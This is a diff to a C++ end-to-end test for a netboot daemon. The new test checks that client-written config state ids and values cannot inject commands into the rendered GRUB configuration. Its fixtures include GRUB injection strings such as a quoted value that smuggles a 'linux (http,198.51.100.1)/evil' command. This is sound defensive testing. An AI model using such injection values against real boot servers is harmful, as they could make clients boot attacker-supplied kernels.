@@ -1,10 +1,13 @@
 // A client made a netboot client with an action request through JSON-RPC gets its boot
-// configuration from boot_getConfig, rendered from the shipped main GRUB template.
+// configuration from boot_getConfig, rendered from the shipped main GRUB template; what a client
+// writes into its own config states stays data in it.
 #include <gmock/gmock.h>
 #include <gtest/gtest.h>
 
 #include <filesystem>
 #include <string>
+#include <string_view>
+#include <vector>
 
 #include "common/testing/temp_dir.hpp"
 #include "tests/daemon_fixture.hpp"
@@ -37,7 +40,8 @@ class BootDaemonTest : public vozarerid::e2e::DepotDaemonTest {
                               "}\n");
   }
 
-  Value rpc(const std::string& method, List params, const std::string& credentials = "adminuser:admin-secret") {
+  // The whole JSON-RPC answer: a result or an error.
+  Map answer(const std::string& method, List params, const std::string& credentials = "adminuser:admin-secret") {
     const std::string body = kelm::types::json_encode(
         Value(Map{{"jsonrpc", "2.0"}, {"id", 1}, {"method", method}, {"params", std::move(params)}}));
     const auto output = kelm::system::execute(
@@ -46,11 +50,28 @@ class BootDaemonTest : public vozarerid::e2e::DepotDaemonTest {
          fmt::format("https://localhost:{}/rpc", port_)},
         kelm::system::AllowedExitCodes::any(), kelm::system::Seconds(60));
     EXPECT_EQ(output.exit_code, 0) << output.standard_error;
-    const Value answer = kelm::types::json_decode(output.standard_output);
-    const Value* error = answer.as_map().find("error");
-    EXPECT_TRUE(error == nullptr || error->is_null()) << output.standard_output << log();
-    const Value* result = answer.as_map().find("result");
+    return kelm::types::json_decode(output.standard_output).as_map();
+  }
+
+  Value rpc(const std::string& method, List params, const std::string& credentials = "adminuser:admin-secret") {
+    const Map full = answer(method, std::move(params), credentials);
+    const Value* error = full.find("error");
+    EXPECT_TRUE(error == nullptr || error->is_null()) << kelm::types::json_encode(Value(full)) << log();
+    const Value* result = full.find("result");
     return result != nullptr ? *result : Value();
+  }
+
+  // The exit code of grub-script-check on `grub`, with its output on failure.
+  int grub_script_check(const std::string& grub) {
+    if (!fs::exists("/usr/bin/grub-script-check")) {
+      ADD_FAILURE() << "grub-script-check is missing (scripts/install-deps)";
+      return -1;
+    }
+    kelm::testing::write_file(dir_.path() / "boot.cfg", grub);
+    const auto check = kelm::system::execute({"grub-script-check", (dir_.path() / "boot.cfg").string()},
+                                             kelm::system::AllowedExitCodes::any(), kelm::system::Seconds(60));
+    EXPECT_EQ(check.exit_code, 0) << check.standard_output << check.standard_error << grub;
+    return check.exit_code;
   }
 
   fs::path root_;
@@ -138,11 +159,139 @@ TEST_F(BootDaemonTest, ClientOwnConfigStatesAreDataInItsGrubConfiguration) {
   const std::string grub = answer.as_map().find("grub_config")->as_string();
   EXPECT_THAT(grub, ::testing::Not(HasSubstr(std::string(kServerKey))));
   EXPECT_THAT(grub, HasSubstr("set timeout=\"{{ depot.kelmHostKey }}\\\" } \\$(x)\"\n"));
-  ASSERT_TRUE(fs::exists("/usr/bin/grub-script-check")) << "grub-script-check is missing (scripts/install-deps)";
-  kelm::testing::write_file(dir_.path() / "boot.cfg", grub);
-  const auto check = kelm::system::execute({"grub-script-check", (dir_.path() / "boot.cfg").string()},
-                                           kelm::system::AllowedExitCodes::any(), kelm::system::Seconds(60));
-  EXPECT_EQ(check.exit_code, 0) << check.standard_output << check.standard_error << grub;
+  grub_script_check(grub);
+}
+
+// The commands of a GRUB script: the first word of each statement, read with GRUB's quoting and
+// escapes, so that a command smuggled into a word or a quoted string would show as one.
+std::vector<std::string> grub_commands(std::string_view script) {
+  std::vector<std::string> commands;
+  std::string word;
+  bool in_word = false;
+  bool statement_start = true;
+  char quote = 0;
+  const auto end_word = [&] {
+    if (in_word && statement_start) {
+      commands.push_back(word);
+      statement_start = false;
+    }
+    word.clear();
+    in_word = false;
+  };
+  for (std::size_t i = 0; i < script.size(); ++i) {
+    const char c = script[i];
+    if (quote == '\'') {
+      if (c == '\'') {
+        quote = 0;
+      } else {
+        word += c;
+      }
+    } else if (quote == '"') {
+      if (c == '\\' && i + 1 < script.size()) {
+        word += script[++i];
+      } else if (c == '"') {
+        quote = 0;
+      } else {
+        word += c;
+      }
+    } else if (c == '\\' && i + 1 < script.size()) {
+      word += script[++i];
+      in_word = true;
+    } else if (c == '\'' || c == '"') {
+      quote = c;
+      in_word = true;
+    } else if (c == '#' && !in_word) {
+      while (i + 1 < script.size() && script[i + 1] != '\n') ++i;
+    } else if (c == ' ' || c == '\t') {
+      end_word();
+    } else if (c == '\n' || c == ';' || c == '&' || c == '|') {
+      end_word();
+      statement_start = true;
+    } else {
+      word += c;
+      in_word = true;
+    }
+  }
+  end_word();
+  return commands;
+}
+
+// A client may store states of configs that do not exist, and their ids name kernel parameters:
+// whatever ids and values it picks, its GRUB configuration holds the template's commands only and
+// stays a valid script, and the well-formed parameters stay on the command line.
+TEST_F(BootDaemonTest, HostileConfigIdsAndValuesStayOutOfTheGrubScript) {
+  kelm::testing::write_file(
+      root_ / "tftpboot/kelm/kelm-linux-bootimage/grub.cfg",
+      "menuentry \"Install {{ product.id }} on %hostname%\" {\n"
+      "\tlinux /kelm/kelm-linux-bootimage/vmlinuz {{ kelm_linux_bootimage.cmdline() }} "
+      "{{ config_states.cmdline('netboot.x.*', remove_prefix='netboot.x.') }}\n"
+      "\techo '{{ config_states['netboot.x.note'] }}' \"{{ config_states['netboot.x.note'] }}\" "
+      "{{ config_states['netboot.x.note'] }}\n"
+      "\techo '{{ kelm_linux_bootimage.cmdline() }}'\n"
+      "}\n");
+  start_daemon({"--mysql-internal-url", mysql_url()});
+  ASSERT_TRUE(wait_for_workers());
+  rpc("host_insertObject", {Map{{"type", "KelmConfigserver"}, {"id", "cs.example.org"}, {"ipAddress", "10.0.0.1"}}});
+  rpc("config_createUnicode", {"clientconfig.depot.id", "", List{}, List{"cs.example.org"}, true, false});
+  rpc("host_insertObject",
+      {Map{{"type", "KelmClient"}, {"id", "pc1.example.org"}, {"kelmHostKey", std::string(kBootClientKey)}}});
+  rpc("product_insertObject",
+      {Map{{"type", "NetbootProduct"}, {"id", "debian"}, {"productVersion", "12"}, {"packageVersion", "1"}}});
+  rpc("productOnDepot_insertObject", {Map{{"type", "ProductOnDepot"},
+                                          {"productId", "debian"},
+                                          {"productType", "NetbootProduct"},
+                                          {"productVersion", "12"},
+                                          {"packageVersion", "1"},
+                                          {"depotId", "cs.example.org"}}});
+  rpc("productOnClient_insertObject", {Map{{"type", "ProductOnClient"},
+                                           {"productId", "debian"},
+                                           {"productType", "NetbootProduct"},
+                                           {"clientId", "pc1.example.org"},
+                                           {"actionRequest", "setup"}}});
+  const std::string client = "pc1.example.org:" + std::string(kBootClientKey);
+  const auto write_state = [&](const std::string& config_id, List values) {
+    return answer("configState_updateObjects",
+                  {List{Map{{"type", "ConfigState"},
+                            {"configId", config_id},
+                            {"objectId", "pc1.example.org"},
+                            {"values", std::move(values)}}}},
+                  client);
+  };
+  write_state("netboot.x.lang", List{"de"});
+  write_state("netboot.x.note", List{"'; linux (http,198.51.100.1)/evil ; echo '\" ; linux /evil ; echo \""});
+  const List hostile_values{"; linux (http,198.51.100.1)/evil ; echo", "x\" ; linux /evil ; echo \"", "'", "$(x)",
+                            "${root}", "\\", "}", "a b"};
+  for (const char* config_id : {"netboot.linux-bootimage.cmdline.v", "netboot.x.v"}) {
+    rpc("configState_updateObjects", {List{Map{{"type", "ConfigState"},
+                                               {"configId", config_id},
+                                               {"objectId", "pc1.example.org"},
+                                               {"values", hostile_values}}}},
+        client);
+  }
+  const std::vector<std::string> expected_commands{"set",  "set", "menuentry", "linux", "echo",
+                                                   "echo", "}",   "menuentry", "exit",  "}"};
+  // The ids add up: the last configuration holds them all. Ids with blanks may be refused by the
+  // store; the others are the client's to write.
+  for (const std::string suffix : {"q{}", "a\"", "b\"", "c\"", "x;y", "s$x", "b\\", "}", "'", "e\\\"", "sp ace",
+                                   "nl\n", "n\nl"}) {
+    for (const std::string prefix : {"netboot.linux-bootimage.cmdline.", "netboot.x."}) {
+      const Map written = write_state(prefix + suffix, hostile_values);
+      const Value* error = written.find("error");
+      if (suffix.find_first_of(" \n") == std::string::npos) {
+        EXPECT_TRUE(error == nullptr || error->is_null())
+            << prefix + suffix << kelm::types::json_encode(Value(written));
+      }
+    }
+    const Value config = rpc("boot_getConfig", {Value(), Value(), Value(), Value(), Value(), Value(),
+                                                Value("pc1.example.org"), Value(), Value(), Value()});
+    ASSERT_TRUE(config.is_map()) << suffix << log();
+    const std::string grub = config.as_map().find("grub_config")->as_string();
+    EXPECT_EQ(grub_script_check(grub), 0) << suffix;
+    EXPECT_EQ(grub_commands(grub), expected_commands) << suffix << "\n" << grub;
+    EXPECT_THAT(grub, HasSubstr(" pckey=" + std::string(kBootClientKey) + " ")) << suffix;
+    EXPECT_THAT(grub, HasSubstr(" lang=de")) << suffix;
+  }
+  EXPECT_THAT(log(), HasSubstr("Kernel parameter 'q{}' is left out of the command line"));
 }
 
 }  // namespace
